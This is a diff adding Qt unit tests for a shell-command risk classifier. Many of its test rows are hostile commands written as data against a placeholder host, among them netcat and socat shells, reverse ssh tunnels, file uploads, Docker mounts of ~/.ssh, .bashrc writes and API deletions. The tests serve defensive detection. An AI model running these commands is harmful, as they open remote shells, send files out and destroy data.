@@ -1913,6 +1913,92 @@ private slots:
         QCOMPARE(commandRiskReason(command).value_or(QString()), reasonFor(reason));
     }
 
+    // The network's uses name their effects, and its readers follow what the table names them
+    // for: through abbreviations and clusters, on every name of a row, and after subcommands.
+    void networkUsesAndReaders_data()
+    {
+        QTest::addColumn<QString>("command");
+        QTest::addColumn<QString>("reason");
+        auto row = [](const char *command, const char *reason) {
+            QTest::newRow(command) << QString::fromUtf8(command) << QString::fromUtf8(reason);
+        };
+        // An effect read through an abbreviation, a cluster, or a value in the same word.
+        row("curl --upload-f notes1.txt http://h/", "upload");
+        row("curl -sT notes1.txt http://h/", "upload");
+        row("ssh -NfR 8080:localhost:22 h", "netshell");
+        row("ssh -Ri 8080:localhost:22 h", "netshell");
+        row("ssh -iR h", ""); // R is the key file's name
+        row("nc -lvpe 4444", ""); // e is the port's value
+        row("nc -lve /bin/sh 4444", "netshell");
+        row("rsync -a --delete-del src/ dst/", "destructive");
+        row("rsync --log-f=.bashrc -a src/ dst/", "runlater");
+        // Readers on every name of their row.
+        row("ncat --sh-exec sh h 1", "netshell");
+        row("wget2 --post-file=notes1.txt http://h/", "upload");
+        row("wget2 -e post_file=notes1.txt http://h/", "upload");
+        row("wget -e robots=off http://h/", "");
+        row("chromium \"http://h/?q=$(hostname)\"", "upload");
+        row("pypy3 -m http.server", "upload");
+        row("python3.11 -m http.server -b 127.0.0.1", "");
+        row("php -S 127.0.0.1:8000", "");
+        row("nerdctl run --privileged alpine ls", "admin");
+        row("docker run -v ~/.ssh:/k alpine cat /k/id_test", "secrets");
+        row("podman run --mount type=bind,source=$HOME,target=/h alpine ls /h", "secrets");
+        row("docker run --rm -v $HOME/repos/plain:/src alpine ls /src", "");
+        row("podman rmi img", "destructive");
+        row("scp -o RemoteForward=8080:localhost:22 a h:", "netshell");
+        row("scp -o ProxyCommand=sh a b", "unchecked");
+        // What is fed on standard input goes out, except a remote command's here-document.
+        row("echo x | ncat h 1", "upload");
+        row("ncat h 1 <<< \"$(cat notes1.txt)\"", "upload");
+        row("ssh h <<EOF\nls\nEOF", "");
+        row("echo x | whois example.com", "");
+        row("nslookup < notes1.txt", "upload");
+        row("echo x | kubectl exec -i web-1 -- cat", "upload");
+        row("kubectl apply -f - <<EOF\nkind: Namespace\nEOF", "unchecked");
+        // Both ends of a copy between computers.
+        row("scp notes1.txt h:", "upload");
+        row("scp h:f kept.txt", "overwrite");
+        row("scp h:f new.txt", "");
+        row("rsync -a h:src/ dst/", "");
+        // The remote shell a copy runs here.
+        row("rsync -avz -e ssh h:/x ./local", "");
+        row("rsync -avz -e \"ssh -p 2222 -o StrictHostKeyChecking=no\" h:/x ./local", "");
+        row("rsync -avz --rsh=\"ssh -o ProxyCommand=sh\" h:/x ./local", "unchecked");
+        row("rsync -avz -e \"sh -c ./run.sh\" h:/x ./local", "unchecked");
+        row("rsync -avz -e \"ssh -F cfg\" h:/x ./local", "unchecked");
+        // Values that name a file to send, by subcommand.
+        row("gh issue create -t x -F notes1.txt", "upload");
+        row("gh api repos/o/r/issues -F title=x", "");
+        row("gh api repos/o/r/issues -F body=@notes1.txt", "upload");
+        row("curl -sd@notes1.txt http://h/", "upload");
+        row("curl --data-urlencode a=b@c http://h/", "");
+        row("gh pr create -t title -b body", "");
+        // Deeper subcommands and the subcommands of the code and file hosts.
+        row("docker volume prune -f", "destructive");
+        row("docker volume ls", "");
+        row("rclone delete remote:x", "destructive");
+        row("rclone move a remote:b", "upload");
+        row("helm uninstall web", "destructive");
+        // Joined addresses: a program, a file written, a file sent.
+        row("socat TCP:h:1 SHELL:sh", "netshell");
+        row("socat -u TCP:h:1 CREATE:.bashrc", "runlater");
+        row("socat -u TCP:h:1 creat:kept.txt,trunc", "overwrite");
+        row("socat -u TCP:h:1 CREATE:new.txt", "");
+        // A web API call that deletes what it names.
+        row("gh api -X DELETE repos/o/r", "destructive");
+        row("gh api -XDELETE repos/o/r", "destructive");
+        row("glab api --method delete projects/1", "destructive");
+        row("gh api -X GET repos/o/r", "");
+    }
+
+    void networkUsesAndReaders()
+    {
+        QFETCH(QString, command);
+        QFETCH(QString, reason);
+        QCOMPARE(commandRiskReason(command).value_or(QString()), reasonFor(reason));
+    }
+
     // Code, wrappers and builtins are read through the table: an effect named on a use holds
     // through an abbreviation, a cluster and a hook the row already had; a reader holds for every
     // name of its row; a wrapper's valued options come from its row.
